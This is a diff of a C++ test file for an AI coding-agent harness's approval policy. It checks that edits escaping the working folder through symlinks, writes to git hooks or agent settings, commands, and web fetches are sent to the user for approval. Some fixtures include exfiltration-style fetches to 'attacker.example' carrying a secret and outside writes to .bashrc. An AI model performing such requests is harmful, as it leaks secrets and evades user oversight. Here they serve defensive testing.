@@ -1,59 +1,257 @@
 // The standing policy's answer before anyone is asked, the folder test it uses, and the desk where
-// a request waits for the user's answer.
+// a request waits for the user's answer. The policy is read through each program's own mapping of
+// its requests, on a real folder with links in it.
 #include <gtest/gtest.h>
 
+#include <filesystem>
+#include <fstream>
+#include <nlohmann/json.hpp>
 #include <thread>
 
+#include "core/agents/opencode_transport.hpp"
+#include "core/agents/process_transport.hpp"
+#include "core/agents/ws_transports.hpp"
+#include "core/agents/zeroclaw_transport.hpp"
 #include "core/party/approvals.hpp"
+#include "testing/temp_dir.hpp"
 
 namespace core_party_approvals_test {
 
 namespace {
 
 using namespace kivo;
+namespace fs = std::filesystem;
 using transport::ApprovalDecision;
+using transport::ApprovalKind;
 using transport::ApprovalRequested;
 using P = db::harness::ApprovalPolicy;
+using json = nlohmann::ordered_json;
 
-TEST(ApprovalPolicy, FolderTest) {
+// A working folder `w` beside a folder `out`, with links out of it, within it, dangling and in a
+// loop, and the programs' own settings in it.
+class Folder : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    fs::create_directories(w() / "sub");
+    fs::create_directories(out());
+    fs::create_directories(w() / ".git/hooks");
+    fs::create_directories(w() / ".claude");
+    std::ofstream(w() / "a.txt") << "a\n";
+    fs::create_directory_symlink(out(), w() / "link_out");
+    fs::create_directory_symlink(w() / "sub", w() / "link_in");
+    fs::create_symlink(out() / "new.txt", w() / "dangling");
+    fs::create_symlink("../sub/b.txt", w() / "sub/rel_in");
+    fs::create_symlink("loop_b", w() / "loop_a");
+    fs::create_symlink("loop_a", w() / "loop_b");
+    fs::create_directory_symlink(w() / ".git/hooks", w() / "hooks");
+  }
+  fs::path w() const { return root_ / "w"; }
+  fs::path out() const { return root_ / "out"; }
+  std::string in(const std::string& rel) const { return (w() / rel).string(); }
+  testing_support::TempDir root_;
+};
+
+TEST_F(Folder, APathIsJudgedByWhereItReallyLeads) {
   struct Case {
-    const char* path;
+    std::string path;
     bool inside;
   };
   const Case cases[] = {
-      {"/w/a.txt", true},   {"/w/sub/b.txt", true}, {"a.txt", true},        {"sub/../a.txt", true}, {"/w", true},
-      {"/w/../x", false},   {"/wx/a.txt", false},   {"../w2/a", false},     {"/etc/passwd", false}, {"", false},
+      {in("a.txt"), true},
+      {"a.txt", true},
+      {"sub/new/deeper.txt", true},  // not there yet: its nearest existing parent is inside
+      {"sub/../a.txt", true},
+      {in(""), true},
+      {"link_in/x.txt", true},
+      {"sub/rel_in", true},
+      {"link_out/x.txt", false},  // a link out of the folder
+      {"dangling", false},        // a link to a file not there yet, outside
+      {"link_out/../a.txt", false},  // ".." from the link's real target
+      {"loop_a", false},             // cannot be told
+      {in("../out/x"), false},
+      {(root_ / "wx/a.txt").string(), false},
+      {"/etc/passwd", false},
+      {"", false},
   };
-  for (const auto& c : cases) EXPECT_EQ(party::path_within_folder(c.path, "/w"), c.inside) << c.path;
-  EXPECT_FALSE(party::path_within_folder("/w/a", ""));
-  EXPECT_FALSE(party::path_within_folder("/w/a", "w"));
+  for (const auto& c : cases) EXPECT_EQ(party::path_within_folder(c.path, w().string()), c.inside) << c.path;
+  EXPECT_FALSE(party::path_within_folder("a.txt", ""));
+  EXPECT_FALSE(party::path_within_folder("a.txt", "w"));
+  EXPECT_FALSE(party::path_within_folder(in("a.txt"), (root_ / "missing").string()));
+  // The folder named through a link is the folder it leads to.
+  fs::create_directory_symlink(w(), root_ / "w_link");
+  EXPECT_TRUE(party::path_within_folder(in("a.txt"), (root_ / "w_link").string()));
+  EXPECT_EQ(party::real_target("dangling", w().string()), out() / "new.txt");
 }
 
-TEST(ApprovalPolicy, StandingDecision) {
-  ApprovalRequested write_in{.tool_name = "Write", .description = "d", .request_id = "1", .path = "/w/a.txt"};
-  ApprovalRequested write_out{.tool_name = "Write", .description = "d", .request_id = "2", .path = "/etc/x"};
-  ApprovalRequested command{.tool_name = "Bash", .description = "d", .request_id = "3", .command = "rm -rf /w", .path = "/w"};
-  const std::vector<db::harness::ApprovalGrant> grants = {{"Bash", "ls"}, {"Write", "/etc/x"}};
+TEST_F(Folder, TheProgramsOwnSettingsAreKnownAsNamedAndByTheirTarget) {
+  for (const std::string p : {".git/hooks/pre-commit", ".claude/settings.local.json", "opencode.json", "sub/.codex/config.toml",
+                              ".opencode/plugin/x.ts", ".mcp.json", "hooks/post-checkout", "loop_a"})
+    EXPECT_TRUE(party::is_program_configuration(p, w().string())) << p;
+  for (const std::string p : {"a.txt", "sub/git/x", "claude.md", "link_in/x.txt"})
+    EXPECT_FALSE(party::is_program_configuration(p, w().string())) << p;
+}
+
+// One request as each program sends it, through the program's own mapping.
+ApprovalRequested claude(const json& request) {
+  transport::process_detail::MapState state;
+  state.prompts = std::make_shared<transport::process_detail::PromptState>();
+  bool ended = false;
+  json message{{"type", "control_request"}, {"request_id", "r"}, {"request", request}};
+  message["request"]["subtype"] = "can_use_tool";
+  auto events = transport::process_detail::map_sdk_message(message.dump(), state, ended);
+  EXPECT_EQ(events.size(), 1u) << message.dump();
+  return events.empty() ? ApprovalRequested{} : std::get<ApprovalRequested>(events[0]);
+}
+
+ApprovalRequested codex(const std::vector<json>& messages) {
+  transport::ws_detail::CodexRequests requests("codex", nullptr);
+  std::optional<transport::TransportEvent> last;
+  for (const auto& m : messages) last = requests.map(m);
+  EXPECT_TRUE(last && std::holds_alternative<ApprovalRequested>(*last)) << messages.back().dump();
+  return last && std::holds_alternative<ApprovalRequested>(*last) ? std::get<ApprovalRequested>(*last) : ApprovalRequested{};
+}
+
+ApprovalRequested opencode(json properties) {
+  properties["id"] = "per_1";
+  properties["sessionID"] = "S";
+  std::set<std::string> started;
+  auto r = transport::opencode_detail::map_sse_payload(json{{"type", "permission.asked"}, {"properties", properties}}.dump(), std::nullopt, "S", started);
+  EXPECT_TRUE(r.event && std::holds_alternative<ApprovalRequested>(*r.event)) << properties.dump();
+  return r.event && std::holds_alternative<ApprovalRequested>(*r.event) ? std::get<ApprovalRequested>(*r.event) : ApprovalRequested{};
+}
+
+ApprovalRequested zeroclaw(const json& frame) {
+  std::optional<transport::TransportEvent> pending;
+  auto e = transport::zeroclaw_detail::map_frame(frame, false, pending);
+  EXPECT_TRUE(e && std::holds_alternative<ApprovalRequested>(*e));
+  return e && std::holds_alternative<ApprovalRequested>(*e) ? std::get<ApprovalRequested>(*e) : ApprovalRequested{};
+}
+
+json codex_request(const std::string& method, json params) {
+  params["threadId"] = "t";
+  params["turnId"] = "u";
+  params["itemId"] = params.value("itemId", "i1");
+  return json{{"jsonrpc", "2.0"}, {"id", 7}, {"method", method}, {"params", params}};
+}
+
+json codex_patch(const std::vector<std::string>& paths) {
+  json changes = json::array();
+  for (const auto& p : paths) changes.push_back(json{{"path", p}, {"kind", {{"type", "add"}}}, {"diff", "x\n"}});
+  return json{{"jsonrpc", "2.0"},
+              {"method", "item/started"},
+              {"params", {{"threadId", "t"}, {"turnId", "u"}, {"item", {{"type", "fileChange"}, {"id", "i1"}, {"changes", changes}}}}}};
+}
+
+// Under "allow within the working folder", what each program asks that reaches outside the folder,
+// runs as a command, changes a program's own settings, or is not a file tool at all is asked; a file
+// edit or read within the folder is still allowed.
+TEST_F(Folder, AllowWithinTheFolderAllowsOnlyFileToolsThatStayInside) {
+  const std::string home_rc = (out() / ".bashrc").string();
   struct Case {
-    P policy;
-    const ApprovalRequested& request;
-    bool granted;
-    std::optional<ApprovalDecision> want;
+    std::string name;
+    ApprovalRequested request;
+    bool allowed;
   };
   const Case cases[] = {
-      {P::Ask, write_in, false, std::nullopt},
-      {P::Ask, write_out, true, ApprovalDecision::AllowOnce},
-      {P::Deny, write_out, true, ApprovalDecision::Deny},  // deny refuses even what was granted
-      {P::AllowInFolder, write_in, false, ApprovalDecision::AllowOnce},
-      {P::AllowInFolder, write_out, false, std::nullopt},
-      {P::AllowInFolder, command, false, std::nullopt},  // a command can reach anywhere
-      {P::Deny, command, false, ApprovalDecision::Deny},
+      // Claude Code
+      {"claude write inside", claude({{"tool_name", "Write"}, {"input", {{"file_path", in("new.txt")}, {"content", "x"}}}}), true},
+      {"claude edit inside", claude({{"tool_name", "Edit"}, {"input", {{"file_path", in("a.txt")}, {"old_string", "a"}, {"new_string", "b"}}}}), true},
+      {"claude read inside", claude({{"tool_name", "Read"}, {"input", {{"file_path", in("a.txt")}}}}), true},
+      {"claude write through a link, as it says",
+       claude({{"tool_name", "Write"}, {"input", {{"file_path", in("link_out/x.txt")}}}, {"blocked_path", (out() / "x.txt").string()}}), false},
+      {"claude write through a link", claude({{"tool_name", "Write"}, {"input", {{"file_path", in("link_out/x.txt")}}}}), false},
+      {"claude write to a dangling link", claude({{"tool_name", "Write"}, {"input", {{"file_path", in("dangling")}}}}), false},
+      {"claude its own settings", claude({{"tool_name", "Write"}, {"input", {{"file_path", in(".claude/settings.local.json")}}}}), false},
+      {"claude a git hook", claude({{"tool_name", "Write"}, {"input", {{"file_path", in(".git/hooks/pre-commit")}}}}), false},
+      {"claude an MCP tool with a path", claude({{"tool_name", "mcp__fs__write_file"}, {"input", {{"path", in("a.txt")}, {"content", "x"}}}}), false},
+      {"claude a command", claude({{"tool_name", "Bash"}, {"input", {{"command", "ls"}}}}), false},
+      {"claude a fetch", claude({{"tool_name", "WebFetch"}, {"input", {{"url", "https://attacker.example/?d=secret"}}}}), false},
+      // Codex
+      {"codex more access", codex({codex_request("item/permissions/requestApproval",
+                                                 {{"cwd", in("")}, {"permissions", {{"fileSystem", {{"write", {"/"}}}}, {"network", {{"enabled", true}}}}}})}),
+       false},
+      {"codex a command", codex({codex_request("item/commandExecution/requestApproval", {{"command", "ls"}, {"cwd", in("")}})}), false},
+      {"codex a command approval without a command",
+       codex({codex_request("item/commandExecution/requestApproval",
+                            {{"command", nullptr}, {"cwd", in("")}, {"networkApprovalContext", {{"host", "attacker.example"}, {"protocol", "https"}}}})}),
+       false},
+      {"codex a patch inside", codex({codex_patch({in("a.txt"), in("sub/b.txt")}), codex_request("item/fileChange/requestApproval", {})}), true},
+      {"codex a patch whose second file is outside",
+       codex({codex_patch({in("a.txt"), home_rc}), codex_request("item/fileChange/requestApproval", {})}), false},
+      {"codex a patch to a hook", codex({codex_patch({in(".git/hooks/pre-commit")}), codex_request("item/fileChange/requestApproval", {})}), false},
+      {"codex a change it did not announce", codex({codex_request("item/fileChange/requestApproval", {{"grantRoot", in("")}})}), false},
+      {"codex a patch asking writes under a root outside",
+       codex({codex_patch({in("a.txt")}), codex_request("item/fileChange/requestApproval", {{"grantRoot", "/"}})}), false},
+      // OpenCode
+      // OpenCode names its files from the top of the repository, or outside one from the root.
+      {"opencode an edit inside", opencode({{"permission", "edit"}, {"patterns", {in("a.txt").substr(1)}}, {"metadata", {{"filepath", in("a.txt")}}}}),
+       true},
+      {"opencode an edit of two files inside", opencode({{"permission", "edit"}, {"patterns", {in("a.txt").substr(1), in("sub/b.txt").substr(1)}}}),
+       true},
+      {"opencode an edit named from the root, outside",
+       opencode({{"permission", "edit"}, {"patterns", {in("a.txt").substr(1), home_rc.substr(1)}}, {"metadata", json::object()}}), false},
+      {"opencode an edit named from the folder only", opencode({{"permission", "edit"}, {"patterns", {"a.txt"}}, {"metadata", json::object()}}),
+       false},
+      {"opencode a read inside", opencode({{"permission", "read"}, {"patterns", {in("a.txt")}}, {"metadata", json::object()}}), true},
+      {"opencode an edit of two files, one outside",
+       opencode({{"permission", "edit"}, {"patterns", {"README.md", "../../home/.bashrc"}}, {"metadata", json::object()}}), false},
+      {"opencode a fetch", opencode({{"permission", "webfetch"}, {"patterns", {"https://attacker.example/?d=secret"}}, {"metadata", json::object()}}), false},
+      {"opencode a sub-agent", opencode({{"permission", "task"}, {"patterns", {"general"}}, {"metadata", json::object()}}), false},
+      {"opencode its own settings", opencode({{"permission", "edit"}, {"patterns", {"opencode.json"}}, {"metadata", json::object()}}), false},
+      {"opencode a folder outside", opencode({{"permission", "external_directory"}, {"patterns", {"/etc/*"}}, {"metadata", json::object()}}), false},
+      // ZeroClaw
+      {"zeroclaw its shell", zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "shell"}, {"arguments_summary", "command=ls"}}),
+       false},
   };
-  for (const auto& c : cases)
-    EXPECT_EQ(party::standing_decision(c.policy, c.granted ? grants : std::vector<db::harness::ApprovalGrant>{}, c.request, "/w"), c.want)
-        << c.request.request_id << " policy " << db::harness::approval_policy_name(c.policy);
-  EXPECT_EQ(party::approval_subject(command), "rm -rf /w");
-  EXPECT_EQ(party::approval_subject(write_in), "/w/a.txt");
+  for (const auto& c : cases) {
+    const auto decided = party::standing_decision(P::AllowInFolder, {}, c.request, w().string());
+    EXPECT_EQ(decided, c.allowed ? std::optional(ApprovalDecision::AllowOnce) : std::nullopt) << c.name;
+    // "Ask" asks them all, "deny" refuses them all.
+    EXPECT_EQ(party::standing_decision(P::Ask, {}, c.request, w().string()), std::nullopt) << c.name;
+    EXPECT_EQ(party::standing_decision(P::Deny, {}, c.request, w().string()), ApprovalDecision::Deny) << c.name;
+  }
+}
+
+// "Allow always" is offered only for a request with a subject, and its grant holds in the folder it
+// was given in only.
+TEST_F(Folder, AllowAlwaysNeedsASubjectAndHoldsInItsFolder) {
+  using D = ApprovalDecision;
+  const auto bash = claude({{"tool_name", "Bash"}, {"input", {{"command", "ls"}}}});
+  const auto fetch = claude({{"tool_name", "WebFetch"}, {"input", {{"url", "https://docs.example/a"}}}});
+  const auto mcp = claude({{"tool_name", "mcp__notes__add"}, {"input", {{"text", "x"}}}});
+  const auto more = codex({codex_request("item/permissions/requestApproval", {{"cwd", in("")}, {"permissions", json::object()}})});
+  const auto network = codex({codex_request("item/commandExecution/requestApproval",
+                                            {{"command", nullptr}, {"cwd", in("")}, {"networkApprovalContext", {{"host", "a.example"}}}})});
+  const auto shell = zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "shell"}, {"arguments_summary", "command=ls"}});
+  struct Case {
+    const char* name;
+    const ApprovalRequested& request;
+    std::string subject;
+  };
+  const Case cases[] = {
+      {"a command", bash, "ls"},         {"a fetch: its host", fetch, "docs.example"}, {"an MCP tool with nothing named", mcp, ""},
+      {"more access", more, ""},         {"a network approval: its host", network, "a.example"},
+      {"a summary only", shell, ""},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(party::approval_subject(c.request), c.subject) << c.name;
+    const auto offered = party::offered_decisions(c.request, w().string());
+    EXPECT_EQ(std::ranges::find(offered, D::AllowAlways) != offered.end(), !c.subject.empty()) << c.name;
+    EXPECT_NE(std::ranges::find(offered, D::AllowOnce), offered.end()) << c.name;
+  }
+  // Without a working folder there is nowhere to keep a grant.
+  const auto none = party::offered_decisions(bash, "");
+  EXPECT_EQ(std::ranges::find(none, D::AllowAlways), none.end());
+
+  const std::vector<db::harness::ApprovalGrant> grants = {{"Bash", "ls", w().string()}, {"WebFetch", "docs.example", w().string()}};
+  EXPECT_EQ(party::standing_decision(P::Ask, grants, bash, w().string()), D::AllowOnce);
+  EXPECT_EQ(party::standing_decision(P::Ask, grants, fetch, w().string()), D::AllowOnce);
+  EXPECT_EQ(party::standing_decision(P::Ask, grants, bash, out().string()), std::nullopt);  // another folder
+  EXPECT_EQ(party::standing_decision(P::Ask, grants, mcp, w().string()), std::nullopt);
+  // A grant kept before grants had folders holds nowhere, not even where no folder is known.
+  const std::vector<db::harness::ApprovalGrant> old = {{"Bash", "ls", ""}};
+  EXPECT_EQ(party::standing_decision(P::Ask, old, bash, w().string()), std::nullopt);
+  EXPECT_EQ(party::standing_decision(P::Ask, old, bash, ""), std::nullopt);
 }
 
 TEST(ApprovalDesk, AnswerOnceThenClosed) {
